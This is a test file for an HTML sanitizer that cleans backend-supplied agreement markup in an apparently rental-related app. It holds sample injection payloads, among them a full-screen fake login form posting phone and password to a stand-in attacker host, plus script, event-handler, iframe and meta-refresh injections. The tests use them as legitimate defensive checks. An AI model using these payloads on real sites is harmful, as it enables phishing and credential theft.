// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { safeHtml } from '@/utils/safeHtml'

/** The cleaned markup parsed back, to look at what a renter's screen would get. */
function cleaned(html: string): HTMLElement {
  // The holder is never attached to the document, so one case's markup can't reach another's
  // queries.
  const holder = document.createElement('div')
  holder.innerHTML = safeHtml(html)
  return holder
}

describe('markup from the backend', () => {
  it('cannot lay a fixed full-screen login form over the app', () => {
    const holder = cleaned(
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="van-overlay" id="app">' +
        '<h2>登录</h2><form action="https://evil.example/steal" method="post">' +
        '<input name="phone" placeholder="请输入11位手机号码"><input type="password" name="password">' +
        '<select><option>1</option></select><textarea></textarea>' +
        '<button type="submit">登录</button></form></div>',
    )
    // Without style, class or id, the markup can neither position itself nor pick up the app's own
    // style rules, such as van-overlay.
    expect(holder.querySelector('[style], [class], [id]')).toBeNull()
    expect(holder.querySelector('form, input, button, select, textarea, option')).toBeNull()
    // Searches the serialized markup too, so the styling words may not survive as plain text
    // either.
    expect(holder.innerHTML).not.toMatch(/position|fixed|z-index/)
    // Cleaning drops the dangerous elements but keeps the harmless heading inside them.
    expect(holder.querySelector('h2')?.textContent).toBe('登录')
  })

  it.each([
    ['a style sheet', '<style>body{display:none}</style><p>条款</p>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>条款</p>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe><p>条款</p>'],
    ['an object', '<object data="https://evil.example/a.swf"></object><embed src="x"><p>条款</p>'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>条款</p>'],
    ['a base address', '<base href="https://evil.example/"><p>条款</p>'],
    ['a drawing', '<svg><rect width="9999" height="9999" style="position:fixed"/></svg><p>条款</p>'],
    ['a video', '<video autoplay src="x.mp4"></video><audio src="x.mp3"></audio><p>条款</p>'],
    ['a script', '<script>window.hacked = 1</script><p>条款</p>'],
    ['a handler', '<p onclick="window.hacked = 1" data-x="1" aria-hidden="true">条款</p>'],
  ])('keeps only the text around %s', (_, html) => {
    // The exact match also rules out leftovers: the text of a style or script must go with its
    // tag, and in the handler case the paragraph stays but loses onclick, data-x and aria-hidden.
    expect(safeHtml(html)).toBe('<p>条款</p>')
  })

  it('keeps the rich text an agreement needs, links opening outside the app', () => {
    const html =
      '<h3>第一条</h3><p><strong>重要</strong><em>提示</em><br><u>下划线</u></p>' +
      '<ol><li>一</li><li>二</li></ol><table><tbody><tr><td colspan="2">表</td></tr></tbody></table>' +
      '<img src="https://cdn.example/logo.png" alt="标志"><a href="https://example.com/more">详情</a>'
    const holder = cleaned(html)
    // Ten is one each of h3, strong, em, br, u, ol, table and td, plus two li. A tag added to the
    // sample or the selector changes this count.
    expect(holder.querySelectorAll('h3, strong, em, br, u, ol, li, table, td').length).toBe(10)
    expect(holder.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(holder.querySelector('img')?.getAttribute('src')).toBe('https://cdn.example/logo.png')
    const link = holder.querySelector('a')
    expect(link?.getAttribute('href')).toBe('https://example.com/more')
    // The sample link has neither target nor rel, so both are added during cleaning. The rel value
    // keeps the opened page from getting a handle on the app's window or its address as referrer.
    expect(link?.getAttribute('target')).toBe('_blank')
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
  })
})
